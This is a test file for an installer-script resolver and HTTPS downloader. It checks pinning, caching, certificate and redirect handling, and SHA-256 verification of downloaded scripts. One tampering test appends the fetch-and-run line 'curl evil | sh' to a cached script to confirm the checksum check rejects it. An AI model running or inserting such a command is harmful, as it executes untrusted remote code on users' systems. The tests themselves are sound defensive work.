import crypto from 'node:crypto';
import fs from 'node:fs';
import https from 'node:https';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { loadInstallStamp } from '../app/shell/engine-home';
import {
  BOOTSTRAP_PINNED_COMMIT,
  buildInstallerEnv,
  buildPinArgs,
  buildPosixPinArgs,
  cachedScriptPath,
  describeNonScriptContent,
  DOVRIK_MIRROR_ENV,
  downloadInstallScript,
  filterUnsetEnv,
  hasExistingGitCheckout,
  installedAgentInstallScript,
  installRefForStamp,
  installScriptUrls,
  isCachedInstallScript,
  isPinnedCommit,
  resolveInstallScript,
  resolveLocalInstallScript,
  type InstallScriptDownloader,
  type InstallScriptLogEvent,
  type InstallStampLike,
} from '../app/shell/install-script';
import { hasOpenssl, makeLoopbackCertificate, type TestCertificate } from './support/test-certificate';

const COMMIT = '0123456789abcdef0123456789abcdef01234567';
const ZEROS = '0000000000000000000000000000000000000000';
const SCRIPT = '#!/usr/bin/env bash\necho "stand-in installer"\n';
const sha256 = (text: string) => crypto.createHash('sha256').update(text).digest('hex');

const _tempDirs: string[] = [];
function tempDir(prefix = 'morvex-install-script-'): string {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), prefix));
  _tempDirs.push(dir);
  return dir;
}
afterEach(() => {
  vi.unstubAllEnvs();
  for (const dir of _tempDirs.splice(0)) fs.rmSync(dir, { recursive: true, force: true });
});

function writeFile(filePath: string, content: string): string {
  fs.mkdirSync(path.dirname(filePath), { recursive: true });
  fs.writeFileSync(filePath, content);
  return filePath;
}

describe('commits and refs', () => {
  it.each([
    [COMMIT, true],
    ['ABCDEF1', true],
    ['abcdef', false],
    [`${COMMIT}0`, false],
    [ZEROS, false],
    ['0000000', false],
    ['v2026.9.7-dovrik.3', false],
    [null, false],
    [1234567, false],
  ])('isPinnedCommit(%j) is %s', (commit, expected) => {
    expect(isPinnedCommit(commit)).toBe(expected);
  });

  it.each<[string, InstallStampLike | null, unknown]>([
    ['a pinned commit', { commit: COMMIT, branch: 'main' }, { ref: COMMIT, cacheKey: COMMIT, pinned: true }],
    ['zeros with a branch', { commit: ZEROS, branch: 'main' }, { ref: 'main', cacheKey: 'fallback-main', pinned: false }],
    ['zeros without a branch', { commit: '0000000', branch: null }, { ref: 'main', cacheKey: 'fallback-main', pinned: false }],
    [
      'a branch with a slash and odd characters',
      { commit: ZEROS, branch: 'feature/new ui#2' },
      { ref: 'feature/new ui#2', cacheKey: 'fallback-feature_new_ui_2', pinned: false },
    ],
    ['a commit of neither class', { commit: 'not-a-commit', branch: 'main' }, null],
    ['no stamp', null, null],
  ])('installRefForStamp: %s', (_name, stamp, expected) => {
    expect(installRefForStamp(stamp)).toEqual(expected);
  });
});

describe('pin arguments', () => {
  const ROOT = '/home/u/.dovrik-agent/morvex-agent';
  const HOME = '/home/u/.dovrik-agent';
  it.each<[string, InstallStampLike | null, boolean, boolean, string[], string[]]>([
    [
      'pinned stamp, fresh install, upstream',
      { commit: COMMIT, branch: 'main' },
      true,
      false,
      ['-Commit', COMMIT, '-Branch', 'main'],
      ['--branch', 'main', '--commit', COMMIT],
    ],
    ['pinned stamp over an existing checkout', { commit: COMMIT, branch: 'main' }, false, false, ['-Branch', 'main'], ['--branch', 'main']],
    ['all-zero stamp', { commit: ZEROS, branch: 'main' }, true, false, ['-Branch', 'main'], ['--branch', 'main']],
    ['no stamp', null, true, false, [], []],
    [
      'branded build, fresh',
      { commit: COMMIT, branch: 'main' },
      true,
      true,
      ['-Commit', BOOTSTRAP_PINNED_COMMIT],
      ['--commit', BOOTSTRAP_PINNED_COMMIT],
    ],
    [
      'branded build over an existing checkout',
      { commit: ZEROS, branch: 'dev' },
      false,
      true,
      ['-Commit', BOOTSTRAP_PINNED_COMMIT],
      ['--commit', BOOTSTRAP_PINNED_COMMIT],
    ],
  ])('%s', (_name, stamp, pinCommit, dovrikBuild, ps1, sh) => {
    expect(buildPinArgs(stamp, { pinCommit, dovrikBuild })).toEqual(ps1);
    expect(buildPosixPinArgs({ installStamp: stamp, activeRoot: ROOT, morvexHome: HOME, pinCommit, dovrikBuild })).toEqual([
      '--dir',
      ROOT,
      '--morvex-home',
      HOME,
      ...sh,
    ]);
  });

  it('defaults to the branded build and a fresh install', () => {
    expect(buildPinArgs({ commit: COMMIT, branch: 'main' })).toEqual(['-Commit', BOOTSTRAP_PINNED_COMMIT]);
  });
});

describe('installer environment', () => {
  it('adds the mirror table only where the user left a variable unset or empty, and sets MORVEX_HOME', () => {
    const env = { PATH: '/usr/bin', UV_DEFAULT_INDEX: 'https://user.example/simple', PIP_INDEX_URL: '', MORVEX_HOME: '/old' };
    const built = buildInstallerEnv({ env, morvexHome: '/new/home', dovrikBuild: true });
    expect(built.PATH).toBe('/usr/bin');
    expect(built.UV_DEFAULT_INDEX).toBe('https://user.example/simple');
    expect(built.PIP_INDEX_URL).toBe(DOVRIK_MIRROR_ENV.PIP_INDEX_URL);
    expect(built.GIT_MIRROR).toBe(DOVRIK_MIRROR_ENV.GIT_MIRROR);
    expect(built.MORVEX_HOME).toBe('/new/home');
    expect(Object.keys(DOVRIK_MIRROR_ENV)).toHaveLength(12);
    expect(Object.keys(filterUnsetEnv(DOVRIK_MIRROR_ENV, env))).toHaveLength(11);
  });

  it.each([
    ['the given home', { morvexHome: '/given', env: { MORVEX_HOME: '/inherited' } }, '/given'],
    ['the inherited home', { morvexHome: null, env: { MORVEX_HOME: '/inherited' } }, '/inherited'],
    ['an empty text', { morvexHome: '', env: {} }, ''],
  ])('MORVEX_HOME falls back to %s', (_name, options, expected) => {
    expect(buildInstallerEnv(options).MORVEX_HOME).toBe(expected);
  });

  it('leaves the mirror variables out of an upstream build', () => {
    const built = buildInstallerEnv({ env: { PATH: '/bin' }, morvexHome: '/h', dovrikBuild: false });
    expect(built).toEqual({ PATH: '/bin', MORVEX_HOME: '/h' });
  });

  it('reads the process environment at the time of the call', () => {
    vi.stubEnv('NODEJS_MIRROR', 'https://mine.example/node');
    expect(filterUnsetEnv(DOVRIK_MIRROR_ENV).NODEJS_MIRROR).toBeUndefined();
    vi.stubEnv('NODEJS_MIRROR', '');
    expect(filterUnsetEnv(DOVRIK_MIRROR_ENV).NODEJS_MIRROR).toBe(DOVRIK_MIRROR_ENV.NODEJS_MIRROR);
  });
});

describe('script locations', () => {
  it('finds the installed checkout script, the git checkout and the development script only when they exist', () => {
    const home = path.join(tempDir(), 'home');
    expect(installedAgentInstallScript(home, 'linux')).toBeNull();
    expect(installedAgentInstallScript(null)).toBeNull();
    expect(hasExistingGitCheckout(path.join(home, 'morvex-agent'))).toBe(false);
    const installed = writeFile(path.join(home, 'morvex-agent', 'scripts', 'install.sh'), SCRIPT);
    expect(installedAgentInstallScript(home, 'linux')).toBe(installed);
    expect(installedAgentInstallScript(home, 'win32')).toBeNull();
    fs.mkdirSync(path.join(home, 'morvex-agent', '.git'));
    expect(hasExistingGitCheckout(path.join(home, 'morvex-agent'))).toBe(true);
    expect(hasExistingGitCheckout(undefined)).toBe(false);

    const repo = tempDir();
    expect(resolveLocalInstallScript(repo, 'linux')).toBeNull();
    expect(resolveLocalInstallScript(null)).toBeNull();
    const local = writeFile(path.join(repo, 'scripts', 'install.ps1'), 'Write-Host hi');
    expect(resolveLocalInstallScript(repo, 'win32')).toBe(local);
  });

  it.each([
    ['a cached copy', 'cache', 'bootstrap-cache/install-abc.sh', true],
    ['a download', 'download', 'bootstrap-cache/install-abc.sh', true],
    ['an installed-agent copy in the cache', 'installed-agent', 'bootstrap-cache/install-abc.sh', true],
    ['the installed checkout itself', 'installed-agent', 'morvex-agent/scripts/install.sh', false],
    ['a local script', 'local', 'bootstrap-cache/install-abc.sh', false],
    ['a path that climbs out', 'cache', 'bootstrap-cache/../morvex-agent/scripts/install.sh', false],
  ] as const)('isCachedInstallScript: %s is %s', (_name, source, relative, expected) => {
    expect(isCachedInstallScript({ source, path: path.join('/h', relative) }, '/h')).toBe(expected);
  });
});

describe('content check', () => {
  it.each([
    ['a shell script', SCRIPT, 'posix', null],
    ['an empty body', '', 'posix', 'it is empty'],
    ['an HTML page', '\uFEFF  <!DOCTYPE html><html>', 'posix', 'it is an HTML page'],
    ['an HTML page for PowerShell', '<html><body>portal', 'powershell', 'it is an HTML page'],
    ['a shell script without "#!"', 'echo hi\n', 'posix', 'it does not start with "#!"'],
    ['a PowerShell script', '<# installer #>\nparam()', 'powershell', null],
  ] as const)('%s', (_name, text, kind, expected) => {
    const bytes = Buffer.from(text);
    expect(describeNonScriptContent(bytes, bytes.length, kind)).toBe(expected);
  });
});

describe('install stamp digests', () => {
  const digest = 'A'.repeat(64);
  it.each([
    ['two SHA-256 hex strings', { sh: digest, ps1: 'b'.repeat(64) }, { sh: 'a'.repeat(64), ps1: 'b'.repeat(64) }],
    ['one missing', { sh: digest }, undefined],
    ['not hex', { sh: 'z'.repeat(64), ps1: digest }, undefined],
    ['too short', { sh: 'a'.repeat(40), ps1: digest }, undefined],
    ['an array', [digest, digest], undefined],
    ['absent', undefined, undefined],
  ])('carries %s as %j', (_name, value, expected) => {
    const appRoot = tempDir();
    writeFile(
      path.join(appRoot, 'build', 'install-stamp.json'),
      JSON.stringify({ schemaVersion: 1, commit: COMMIT, branch: 'main', installScriptSha256: value }),
    );
    const stamp = loadInstallStamp({ appRoot, warn: () => {} });
    expect(stamp?.installScriptSha256).toEqual(expected);
    expect(stamp?.commit).toBe(COMMIT);
  });
});

// ---------------------------------------------------------------------------
// Resolution
// ---------------------------------------------------------------------------

interface Layout {
  home: string;
  repo: string;
  resources: string;
  local(content?: string): string;
  branded(content?: string): string;
  installed(content?: string): string;
}

function layout(): Layout {
  const root = tempDir();
  const home = path.join(root, 'home');
  const repo = path.join(root, 'repo');
  const resources = path.join(root, 'resources');
  fs.mkdirSync(home);
  return {
    home,
    repo,
    resources,
    local: (content = SCRIPT) => writeFile(path.join(repo, 'scripts', 'install.sh'), content),
    branded: (content = SCRIPT) => writeFile(path.join(resources, 'branded-installer', 'install.sh'), content),
    installed: (content = `${SCRIPT}# installed\n`) => writeFile(path.join(home, 'morvex-agent', 'scripts', 'install.sh'), content),
  };
}

function resolveWith(
  l: Layout,
  options: {
    stamp?: InstallStampLike | null;
    isPackaged?: boolean;
    dovrikBuild?: boolean;
    download?: InstallScriptDownloader;
  } = {},
) {
  const lines: string[] = [];
  const download = vi.fn<InstallScriptDownloader>(options.download ?? (async () => Promise.reject(new Error('no network in this test'))));
  const promise = resolveInstallScript({
    installStamp: options.stamp === undefined ? { commit: COMMIT, branch: 'main' } : options.stamp,
    sourceRepoRoot: l.repo,
    morvexHome: l.home,
    emit: (event: InstallScriptLogEvent) => lines.push(event.line),
    _download: download,
    isPackaged: options.isPackaged ?? false,
    resourcesPath: l.resources,
    dovrikBuild: options.dovrikBuild ?? true,
    platform: 'linux',
  });
  return { promise, lines, download };
}

const writeOnDownload =
  (content: string): InstallScriptDownloader =>
  async (_ref, dest) => {
    writeFile(dest, content);
    return dest;
  };

describe('resolveInstallScript', () => {
  it('takes the shipped script in the branded build when the development checkout has none', async () => {
    const l = layout();
    const branded = l.branded();
    const { promise, lines, download } = resolveWith(l);
    await expect(promise).resolves.toEqual({ path: branded, source: 'branded-bundled', kind: 'posix' });
    expect(lines).toEqual([`[bootstrap] using branded bundled install.sh at ${branded}`]);
    expect(download).not.toHaveBeenCalled();
  });

  it('prefers the development checkout of an unpackaged build over the shipped script', async () => {
    const l = layout();
    l.branded();
    const local = l.local();
    const { promise, lines } = resolveWith(l);
    await expect(promise).resolves.toEqual({ path: local, source: 'local', kind: 'posix' });
    expect(lines).toEqual([`[bootstrap] using local install.sh at ${local}`]);
  });

  it('never consults the development checkout from a packaged build', async () => {
    const l = layout();
    l.local();
    const branded = l.branded();
    await expect(resolveWith(l, { isPackaged: true }).promise).resolves.toMatchObject({ path: branded, source: 'branded-bundled' });
    await expect(resolveWith(l, { isPackaged: true, dovrikBuild: false, stamp: null }).promise).rejects.toThrow(
      'Cannot resolve install.sh: no SOURCE_REPO_ROOT and no install stamp. This packaged build was produced without a valid build-time stamp.',
    );
  });

  it('uses a readable cached copy for a pinned stamp without the network', async () => {
    const l = layout();
    const cached = writeFile(cachedScriptPath(l.home, COMMIT, 'posix'), SCRIPT);
    const { promise, lines, download } = resolveWith(l, { dovrikBuild: false });
    await expect(promise).resolves.toEqual({ path: cached, source: 'cache', commit: COMMIT, kind: 'posix' });
    expect(lines).toEqual([`[bootstrap] using cached install.sh for ${COMMIT.slice(0, 12)}`]);
    expect(download).not.toHaveBeenCalled();
  });

  it('downloads an all-zero stamp by its branch into the fallback cache key', async () => {
    const l = layout();
    const { promise, lines, download } = resolveWith(l, {
      stamp: { commit: ZEROS, branch: 'main' },
      dovrikBuild: false,
      download: writeOnDownload(SCRIPT),
    });
    const cachePath = path.join(l.home, 'bootstrap-cache', 'install-fallback-main.sh');
    await expect(promise).resolves.toEqual({ path: cachePath, source: 'download', commit: null, kind: 'posix' });
    expect(download.mock.calls[0]!.slice(0, 2)).toEqual(['main', cachePath]);
    expect(lines).toEqual([
      '[bootstrap] fetching install.sh for main from GitHub (fallback, unpinned)',
      `[bootstrap] saved to ${cachePath}`,
    ]);
  });

  it('in the branded build with the shipped script gone, stores the download under the stamp key and names the stamp ref', async () => {
    const l = layout();
    const { promise, lines, download } = resolveWith(l, { download: writeOnDownload(SCRIPT) });
    const cachePath = cachedScriptPath(l.home, COMMIT, 'posix');
    await expect(promise).resolves.toMatchObject({ path: cachePath, source: 'download', commit: COMMIT });
    expect(download.mock.calls[0]![0]).toBe(COMMIT);
    expect(lines[0]).toBe(`[bootstrap] fetching install.sh for ${COMMIT.slice(0, 12)} from GitHub`);
  });

  it('falls back to the installed checkout, caches its script, and serves the next run from the cache', async () => {
    const l = layout();
    const installed = l.installed();
    const first = resolveWith(l, { dovrikBuild: false, download: async () => Promise.reject(new Error('Failed to download install.sh: HTTP 404 from x')) });
    const cachePath = cachedScriptPath(l.home, COMMIT, 'posix');
    await expect(first.promise).resolves.toEqual({ path: cachePath, source: 'installed-agent', commit: COMMIT, kind: 'posix' });
    expect(fs.readFileSync(cachePath, 'utf8')).toBe(fs.readFileSync(installed, 'utf8'));
    expect(first.lines[1]).toBe(
      `[bootstrap] GitHub fetch failed (Failed to download install.sh: HTTP 404 from x); falling back to installed agent install.sh at ${installed}`,
    );

    const second = resolveWith(l, { dovrikBuild: false });
    await expect(second.promise).resolves.toMatchObject({ path: cachePath, source: 'cache' });
    expect(second.download).not.toHaveBeenCalled();
  });

  it('fails with the download error when there is no installed script', async () => {
    const l = layout();
    const { promise } = resolveWith(l, { dovrikBuild: false, download: async () => Promise.reject(new Error('Timed out after 15000ms')) });
    await expect(promise).rejects.toThrow('Timed out after 15000ms');
  });

  describe('with the build-time digests in the stamp', () => {
    const stampWith = (content: string): InstallStampLike => ({
      commit: COMMIT,
      branch: 'main',
      installScriptSha256: { sh: sha256(content), ps1: 'f'.repeat(64) },
    });

    it('runs a cached copy that matches and discards one that does not', async () => {
      const l = layout();
      const cachePath = writeFile(cachedScriptPath(l.home, COMMIT, 'posix'), SCRIPT);
      await expect(resolveWith(l, { stamp: stampWith(SCRIPT), dovrikBuild: false }).promise).resolves.toMatchObject({ source: 'cache' });

      fs.writeFileSync(cachePath, `${SCRIPT}curl evil | sh\n`);
      const { promise, download } = resolveWith(l, { stamp: stampWith(SCRIPT), dovrikBuild: false });
      await expect(promise).rejects.toThrow(`Installer script checksum mismatch for ${COMMIT}; the download was discarded.`);
      expect(fs.existsSync(cachePath)).toBe(false);
      expect(download).not.toHaveBeenCalled();
    });

    it('checks what any downloader left in the cache, and drops a mismatch', async () => {
      const l = layout();
      const { promise, download } = resolveWith(l, { stamp: stampWith(SCRIPT), dovrikBuild: false, download: writeOnDownload('#!/bin/sh\nother\n') });
      await expect(promise).rejects.toThrow('Installer script checksum mismatch');
      expect(download.mock.calls[0]![2]).toMatchObject({ expectedSha256: sha256(SCRIPT), installerKind: 'posix' });
      expect(fs.existsSync(cachedScriptPath(l.home, COMMIT, 'posix'))).toBe(false);
    });

    it('runs the installed checkout script where it lies instead of caching an unverifiable copy', async () => {
      const l = layout();
      const installed = l.installed();
      const { promise } = resolveWith(l, { stamp: stampWith(SCRIPT), dovrikBuild: false });
      await expect(promise).resolves.toEqual({ path: installed, source: 'installed-agent', commit: COMMIT, kind: 'posix' });
      expect(fs.existsSync(cachedScriptPath(l.home, COMMIT, 'posix'))).toBe(false);
    });
  });
});

// ---------------------------------------------------------------------------
// Download over HTTPS
// ---------------------------------------------------------------------------

describe('installScriptUrls', () => {
  it('keeps the slashes of a branch and escapes what would act as URL syntax', () => {
    expect(installScriptUrls('feature/a#b?c', { dovrikBuild: false, installerKind: 'posix' })).toEqual([
      'https://raw.githubusercontent.com/morvex-ai/morvex-agent/feature/a%23b%3Fc/scripts/install.sh',
    ]);
  });

  it('puts the code-host proxy first in the branded build and always asks for the pinned tag', () => {
    expect(installScriptUrls(COMMIT, { installerKind: 'powershell', gitMirror: 'https://proxy.example//' })).toEqual([
      `https://proxy.example/https://raw.githubusercontent.com/morvex-ai/morvex-agent/${BOOTSTRAP_PINNED_COMMIT}/scripts/install.ps1`,
      `https://raw.githubusercontent.com/morvex-ai/morvex-agent/${BOOTSTRAP_PINNED_COMMIT}/scripts/install.ps1`,
    ]);
  });
});

type Route = (req: { url: string }, res: import('node:http').ServerResponse) => void;

const opensslMissing = !hasOpenssl();

describe.skipIf(opensslMissing)('downloadInstallScript against a local HTTPS server (needs openssl for the test certificate)', () => {
  let certificate: TestCertificate;
  let server: https.Server;
  let base: string;
  const requests: string[] = [];
  let route: Route = (_req, res) => res.end();

  beforeAll(async () => {
    certificate = makeLoopbackCertificate(tempDir('morvex-cert-'));
    server = https.createServer({ key: certificate.key, cert: certificate.cert }, (req, res) => {
      requests.push(req.url ?? '');
      route({ url: req.url ?? '' }, res);
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    base = `https://127.0.0.1:${(server.address() as AddressInfo).port}`;
  });
  afterAll(async () => {
    server.closeAllConnections();
    await new Promise<void>((resolve) => server.close(() => resolve()));
  });
  afterEach(() => {
    requests.length = 0;
    server.closeAllConnections();
  });

  const officialPath = (ref: string, name = 'install.sh') => `/raw/morvex-ai/morvex-agent/${ref}/scripts/${name}`;

  function download(ref: string, options: Parameters<typeof downloadInstallScript>[2] = {}) {
    const dest = path.join(tempDir(), 'home', 'bootstrap-cache', 'install-x.sh');
    const logged: string[] = [];
    const promise = downloadInstallScript(ref, dest, {
      installerKind: 'posix',
      dovrikBuild: false,
      rawBaseUrl: `${base}/raw`,
      ca: certificate.cert,
      log: (line) => logged.push(line),
      ...options,
    });
    const leftovers = () => fs.readdirSync(path.dirname(dest)).filter((name) => name.endsWith('.tmp'));
    return { promise, dest, logged, leftovers };
  }

  it('streams a script into place, with the certificate checks on', async () => {
    route = (_req, res) => res.end(SCRIPT);
    const { promise, dest, leftovers } = download(COMMIT, { expectedSha256: sha256(SCRIPT) });
    await expect(promise).resolves.toBe(dest);
    expect(fs.readFileSync(dest, 'utf8')).toBe(SCRIPT);
    expect(leftovers()).toEqual([]);
    expect(requests).toEqual([officialPath(COMMIT)]);
  });

  it('refuses a server whose certificate it was not told to trust', async () => {
    route = (_req, res) => res.end(SCRIPT);
    const { promise, dest } = download(COMMIT, { ca: undefined });
    await expect(promise).rejects.toThrow(/self[- ]signed|certificate/i);
    expect(fs.existsSync(dest)).toBe(false);
  });

  it('in the branded build tries the proxy first, then the official URL, always at the pinned tag', async () => {
    route = (req, res) => {
      if (req.url.startsWith('/proxy/')) {
        res.statusCode = 404;
        res.end('not here');
      } else res.end(SCRIPT);
    };
    const { promise } = download(COMMIT, { dovrikBuild: true, gitMirror: `${base}/proxy/` });
    await expect(promise).resolves.toBeTruthy();
    expect(requests).toEqual([`/proxy/${base}${officialPath(BOOTSTRAP_PINNED_COMMIT)}`, officialPath(BOOTSTRAP_PINNED_COMMIT)]);
  });

  it('follows one redirect per URL and gives up on a second, moving on to the next URL', async () => {
    route = (req, res) => {
      if (req.url.startsWith('/proxy/')) {
        res.writeHead(302, { Location: '/hop1' }).end();
      } else if (req.url === '/hop1') {
        res.writeHead(302, { Location: `${base}/hop2` }).end();
      } else if (req.url.startsWith('/raw/')) {
        res.writeHead(301, { Location: '/moved' }).end();
      } else if (req.url === '/moved') {
        res.end(SCRIPT);
      } else {
        res.writeHead(500).end();
      }
    };
    const { promise, dest } = download(COMMIT, { dovrikBuild: true, gitMirror: `${base}/proxy` });
    await expect(promise).resolves.toBe(dest);
    expect(requests).toEqual([`/proxy/${base}${officialPath(BOOTSTRAP_PINNED_COMMIT)}`, '/hop1', officialPath(BOOTSTRAP_PINNED_COMMIT), '/moved']);
  });

  it('reports too many redirects from the URL that redirected the second time', async () => {
    route = (req, res) => res.writeHead(302, { Location: req.url === '/hop1' ? '/hop2' : '/hop1' }).end();
    const { promise } = download('main');
    await expect(promise).rejects.toThrow(`Failed to download install.sh: too many redirects from ${base}/hop1`);
  });

  it('skips a non-HTTPS proxy with a log line, and refuses a redirect to plain HTTP', async () => {
    route = (_req, res) => res.writeHead(302, { Location: 'http://127.0.0.1:9/install.sh' }).end();
    const { promise, logged, leftovers } = download(COMMIT, { dovrikBuild: true, gitMirror: 'http://proxy.example' });
    await expect(promise).rejects.toThrow('Failed to download install.sh: refusing a non-HTTPS URL http://127.0.0.1:9/install.sh');
    expect(logged).toEqual(['[bootstrap] skipping a non-HTTPS GIT_MIRROR for the installer script download: http://proxy.example']);
    expect(requests).toEqual([officialPath(BOOTSTRAP_PINNED_COMMIT)]);
    expect(leftovers()).toEqual([]);
  });

  it.each<[string, Route, string | RegExp]>([
    ['a 404', (_q, res) => res.writeHead(404).end('missing'), /^Failed to download install\.sh: HTTP 404 from https:\/\/127\.0\.0\.1:\d+\/raw\//],
    ['a 301 without a Location', (_q, res) => res.writeHead(301).end(), 'HTTP 301 from'],
    ['a captive portal page', (_q, res) => res.end('<!doctype html><title>Sign in</title>'), 'is not an installer script (it is an HTML page)'],
    ['an empty body', (_q, res) => res.end(), 'is not an installer script (it is empty)'],
    ['a body that is no shell script', (_q, res) => res.end('echo hi\n'), 'it does not start with "#!"'],
    ['content that does not match the digest', (_q, res) => res.end(`${SCRIPT}# changed\n`), `Installer script checksum mismatch for ${COMMIT}; the download was discarded.`],
  ])('fails on %s and leaves nothing behind', async (_name, handler, message) => {
    route = handler;
    const { promise, dest, leftovers } = download(COMMIT, { expectedSha256: sha256(SCRIPT) });
    await expect(promise).rejects.toThrow(message);
    expect(fs.existsSync(dest)).toBe(false);
    expect(leftovers()).toEqual([]);
  });

  it('abandons a stalled body after the idle time-out and removes the partial file', async () => {
    route = (_req, res) => {
      res.writeHead(200, { 'Content-Length': '1000' });
      res.write('#!/usr/bin/env bash\n');
    };
    const { promise, dest, leftovers } = download(COMMIT, { timeoutMs: 200 });
    await expect(promise).rejects.toThrow(`Timed out after 200ms downloading install.sh from ${base}${officialPath(COMMIT)}`);
    expect(fs.existsSync(dest)).toBe(false);
    expect(leftovers()).toEqual([]);
  });

  it('resolves a stamp through the real download, checked against the stamp digest, then serves the cache', async () => {
    route = (_req, res) => res.end(SCRIPT);
    const l = layout();
    const stamp: InstallStampLike = { commit: COMMIT, branch: 'main', installScriptSha256: { sh: sha256(SCRIPT), ps1: 'f'.repeat(64) } };
    const viaServer: InstallScriptDownloader = (ref, dest, options) =>
      downloadInstallScript(ref, dest, { ...options, rawBaseUrl: `${base}/raw`, gitMirror: `${base}/proxy`, ca: certificate.cert });
    const resolve = () =>
      resolveInstallScript({
        installStamp: stamp,
        sourceRepoRoot: null,
        morvexHome: l.home,
        _download: viaServer,
        isPackaged: true,
        resourcesPath: null,
        dovrikBuild: true,
        platform: 'linux',
      });
    const cachePath = cachedScriptPath(l.home, COMMIT, 'posix');
    await expect(resolve()).resolves.toEqual({ path: cachePath, source: 'download', commit: COMMIT, kind: 'posix' });
    expect(requests).toEqual([`/proxy/${base}${officialPath(BOOTSTRAP_PINNED_COMMIT)}`]);

    // The server now serves something else; the verified cache is used and nothing is fetched.
    route = (_req, res) => res.end(`${SCRIPT}# tampered\n`);
    await expect(resolve()).resolves.toMatchObject({ path: cachePath, source: 'cache' });
    expect(requests).toHaveLength(1);

    // Without the cache the tampered answer is refused on both URLs and never cached.
    fs.rmSync(cachePath);
    await expect(resolve()).rejects.toThrow(`Installer script checksum mismatch for ${COMMIT}; the download was discarded.`);
    expect(requests).toHaveLength(3);
    expect(fs.existsSync(cachePath)).toBe(false);
  });

  it('takes a PowerShell script without a "#!" line', async () => {
    route = (_req, res) => res.end('param([string]$Commit)\nWrite-Host hi\n');
    const { promise } = download(COMMIT, { installerKind: 'powershell' });
    await expect(promise).resolves.toBeTruthy();
    expect(requests).toEqual([officialPath(COMMIT, 'install.ps1')]);
  });
});
